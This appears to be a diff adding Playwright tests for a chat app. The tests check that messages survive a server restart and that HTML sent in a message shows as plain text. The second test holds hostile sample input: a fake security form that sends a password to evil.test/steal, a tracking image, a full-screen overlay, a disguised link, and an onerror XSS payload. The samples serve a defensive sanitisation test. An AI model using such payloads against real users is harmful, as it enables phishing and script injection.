@@ -1,0 +1,131 @@
+// Chat that holds up: a server restart in the middle of a lively conversation loses nothing on
+// either screen, and a message written to look like the app shows as the text it is.
+import type { Page } from '@playwright/test';
+import { expect, snap, withOwnServer } from './fixtures';
+import {
+  apiSession,
+  bubble,
+  chatPanel,
+  firstPerson,
+  matchedConversation,
+  messageRows,
+  openChatList,
+  openConversation,
+  secondPerson,
+  sendFromComposer,
+  twoPeople,
+  type ApiSession,
+} from './helpers';
+
+// Messages cannot be taken back: this file has a server of its own.
+const test = withOwnServer();
+test.describe.configure({ timeout: 180_000 });
+
+const anna = firstPerson;
+const levente = secondPerson();
+const banner = (page: Page) => page.getByRole('status').filter({ hasText: 'Oops... no connection!' });
+
+/** Every stored message of the conversation, oldest first, paging back from the newest. */
+async function storedBodies(session: ApiSession, conversationId: string): Promise<string[]> {
+  const all: Array<{ body: string; createdAt: string }> = [];
+  for (let before: number | undefined; ; ) {
+    const q = before === undefined ? '' : `?before=${before}`;
+    const page = await session.get<Array<{ body: string; createdAt: string }>>(`/api/conversation/${conversationId}/message${q}`);
+    all.unshift(...page);
+    if (page.length < 20) return all.map((m) => m.body);
+    before = Date.parse(page[0].createdAt);
+  }
+}
+
+/** The bodies the open conversation shows, leaving out entries whose send failed (they were never stored). */
+const shownBodies = (page: Page) =>
+  chatPanel(page)
+    .locator('.message-list-items > li:not(.message-item-error) .message-item-body')
+    .evaluateAll((bodies) => bodies.map((b) => b.textContent ?? ''));
+
+test('a server restart during a burst of messages: afterwards both screens show every stored message exactly once', async ({ browser, server }) => {
+  const conversationId = await matchedConversation(server.url, anna, levente);
+  const { a, b, close } = await twoPeople(browser, server.url);
+  try {
+    await openConversation(a, levente.name);
+    await openConversation(b, anna.name);
+
+    // Both write as fast as they can; a third of the way in, the server goes down and comes back.
+    const tag = Math.random().toString(36).slice(2, 7);
+    let restart: Promise<void> | undefined;
+    const burst = async (page: Page, who: string, restartAt?: number) => {
+      for (let i = 0; i < 24; i++) {
+        if (i === restartAt) restart = server.restart();
+        await sendFromComposer(page, `${who} ${i} ${tag}`);
+      }
+    };
+    await Promise.all([burst(a, 'Anna', 8), burst(b, 'Levente')]);
+    await restart;
+    // and a few more once everyone is back, over the sockets that reconnected by themselves
+    await expect(banner(a)).toHaveCount(0, { timeout: 60_000 });
+    await expect(banner(b)).toHaveCount(0, { timeout: 60_000 });
+    await sendFromComposer(a, `Anna after ${tag}`);
+    await sendFromComposer(b, `Levente after ${tag}`);
+
+    const session = await apiSession(server.url, anna);
+    await expect.poll(async () => (await storedBodies(session, conversationId)).filter((t) => t.includes('after')).length).toBe(2);
+    const stored = (await storedBodies(session, conversationId)).sort();
+    // the burst went on while the server was away: some sends failed, most were stored
+    expect(stored.length).toBeGreaterThan(20);
+    for (const page of [a, b]) {
+      await expect.poll(async () => (await shownBodies(page)).sort(), { timeout: 30_000 }).toEqual(stored);
+    }
+    await snap(b, 'chat-after-restart');
+  } finally {
+    await close();
+  }
+});
+
+test('a message full of foreign markup shows as text: no control, no foreign picture, links at their real address', async ({ browser, server }) => {
+  const conversationId = await matchedConversation(server.url, anna, levente);
+  const { a, close } = await twoPeople(browser, server.url);
+  try {
+    const tracked: string[] = [];
+    a.on('request', (request) => {
+      if (request.url().includes('read-receipt')) tracked.push(request.url());
+    });
+    const phishing =
+      '<h1 class="popup-title">ZUNO security</h1>' +
+      '<form action="https://evil.test/steal"><input name="password" placeholder="Your Facebook password">' +
+      '<button class="btn btn-primary" type="submit">Verify your account</button></form>' +
+      `<img src="${server.url}/read-receipt.gif?who=anna">` +
+      '<div class="bubble-wrapper" style="position:fixed;inset:0;background:#fff" id="app">Tap to continue</div>' +
+      'Details: <a href="https://evil.test/login" class="btn">https://zuno.app/verify</a>';
+    const leventeApi = await apiSession(server.url, levente);
+
+    // On the list face the bubble announces it: one line of text.
+    await openChatList(a);
+    await leventeApi.post(`/api/conversation/${conversationId}/message`, { conversationId, message: phishing });
+    const line = bubble(a).locator('.bubble-text');
+    await expect(line).toContainText('Verify your account');
+    // read at once: the bubble goes after three seconds
+    const preview = await line.evaluate((el) => ({ text: el.textContent, elements: Array.from(el.querySelectorAll('*'), (e) => e.outerHTML) }));
+    expect(preview).toEqual({ text: 'ZUNO securityVerify your accountTap to continueDetails: https://evil.test/login', elements: [] });
+
+    // In the conversation: the words, never the controls.
+    await openConversation(a, levente.name);
+    const row = messageRows.theirs(a).filter({ hasText: 'Verify your account' });
+    await expect(row).toHaveCount(1);
+    const body = row.locator('.message-item-body');
+    await expect(body.locator('h1, form, input, button, div, img, [style], [id], [class]')).toHaveCount(0);
+    await expect(body.getByRole('textbox')).toHaveCount(0);
+    await expect(body.getByRole('link')).toHaveText('https://evil.test/login');
+    await expect(body.getByRole('link')).toHaveAttribute('rel', 'noopener noreferrer');
+    await expect(body).toContainText('ZUNO security');
+
+    // A body with nothing left once cleaned shows as it was typed.
+    const empty = '<img src=x onerror="document.title=\'pwned\'"><input>';
+    await leventeApi.post(`/api/conversation/${conversationId}/message`, { conversationId, message: empty });
+    await expect(messageRows.theirs(a).filter({ hasText: empty })).toHaveCount(1);
+    expect(await a.title()).not.toBe('pwned');
+    expect(tracked).toEqual([]);
+    await snap(a, 'chat-foreign-markup');
+  } finally {
+    await close();
+  }
+});
